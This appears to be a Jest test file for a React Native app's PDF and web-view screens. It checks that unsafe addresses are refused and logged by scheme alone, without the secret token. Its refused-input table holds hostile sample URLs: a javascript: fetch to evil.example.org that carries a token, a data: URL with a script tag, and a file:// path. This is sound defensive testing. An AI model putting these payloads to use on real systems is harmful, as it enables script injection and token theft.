import { CommonActions } from '@react-navigation/native'
import { act, fireEvent, screen } from '@testing-library/react-native'
import type { ComponentType } from 'react'

import { renderScreen } from '@support/screenHarness'
import { navigationRef } from '@/navigation/navigationService'
import { state as statusBarState } from '@/platform/statusBar/fake'
import { PdfScreen } from '@/screens/home/PdfScreen'
import { WebViewScreen } from '@/screens/home/WebViewScreen'

const PDF = 'https://zenvara.example.org/documents/harita.pdf?token=s3cr3t'

beforeEach(() => jest.spyOn(console, 'warn').mockImplementation(() => undefined))
afterEach(() => jest.restoreAllMocks())

type Case = [route: 'Pdf' | 'Webview', screen: ComponentType<never>, viewer: string]
const SCREENS: Case[] = [
  ['Pdf', PdfScreen as never, 'pdf-view'],
  ['Webview', WebViewScreen as never, 'web-view'],
]

/** Draws the screen on top of a probe route, as a menu entry opens it. */
function open(name: string, Screen: ComponentType<never>, params: object) {
  renderScreen(Screen, { name, params, probes: ['Home'] })
  act(() => navigationRef.dispatch(CommonActions.reset({ index: 1, routes: [{ name: 'Home' }, { name, params }] })))
}

describe.each(SCREENS)('the %s screen', (name, Screen, viewer) => {
  it.each<[string, unknown, string]>([
    ['a script address', 'javascript:fetch("https://evil.example.org/?token=s3cr3t")', 'javascript'],
    ['a data address', 'data:text/html,<script>alert(1)</script>', 'data'],
    ['a local file', 'file:///data/user/0/app/secret.pdf', 'file'],
    ['an app link', 'zenvara://zenvara.example.org/page/tos', 'zenvara'],
    ['an address without host', 'https:///harita.pdf', 'https'],
    ['a relative address', '/documents/harita.pdf', 'none'],
    ['an empty text', '', 'none'],
    ['no address', undefined, 'undefined'],
    ['a number', 42, 'number'],
  ])('refuses %s: an empty view, logged by its scheme alone', (_, url, scheme) => {
    open(name, Screen, { url })

    expect(screen.queryByTestId(viewer)).toBeNull()
    expect(screen.getByTestId('document-refused')).toBeOnTheScreen()
    expect(console.warn).toHaveBeenCalledWith(expect.stringMatching(new RegExp(`refused .*\\(${scheme}\\)$`)))
    expect(JSON.stringify((console.warn as jest.Mock).mock.calls)).not.toContain('s3cr3t')
  })

  it.each([PDF, `  ${PDF}\n`, PDF.replace('https', 'HTTP')])('loads the web address %j', (url) => {
    open(name, Screen, { url })

    const shown = screen.getByTestId(viewer)
    expect(shown.props.uri ?? shown.props.source.uri).toBe(url.trim())
    expect(screen.queryByTestId('document-refused')).toBeNull()
    expect(console.warn).not.toHaveBeenCalled()
  })

  it('goes back at once by the heading', () => {
    open(name, Screen, { url: PDF })
    fireEvent.press(screen.getByTestId('heading-back'))
    expect(screen.getByTestId('probe-Home')).toBeOnTheScreen()
  })
})

it('the PDF screen asks for a cached download of the file', () => {
  open('Pdf', PdfScreen as never, { url: PDF })
  expect(screen.getByTestId('pdf-view').props).toMatchObject({ uri: PDF, cache: true })
})

it('the web page screen adds nothing to the page and makes the status bar see-through', () => {
  statusBarState.translucent = false
  open('Webview', WebViewScreen as never, { url: PDF })

  const { props } = screen.getByTestId('web-view')
  expect(props.source).toEqual({ uri: PDF })
  for (const hook of ['injectedJavaScript', 'injectedJavaScriptBeforeContentLoaded', 'onMessage', 'onShouldStartLoadWithRequest', 'onNavigationStateChange']) {
    expect(props).not.toHaveProperty(hook)
  }
  expect(statusBarState.translucent).toBe(true)
})
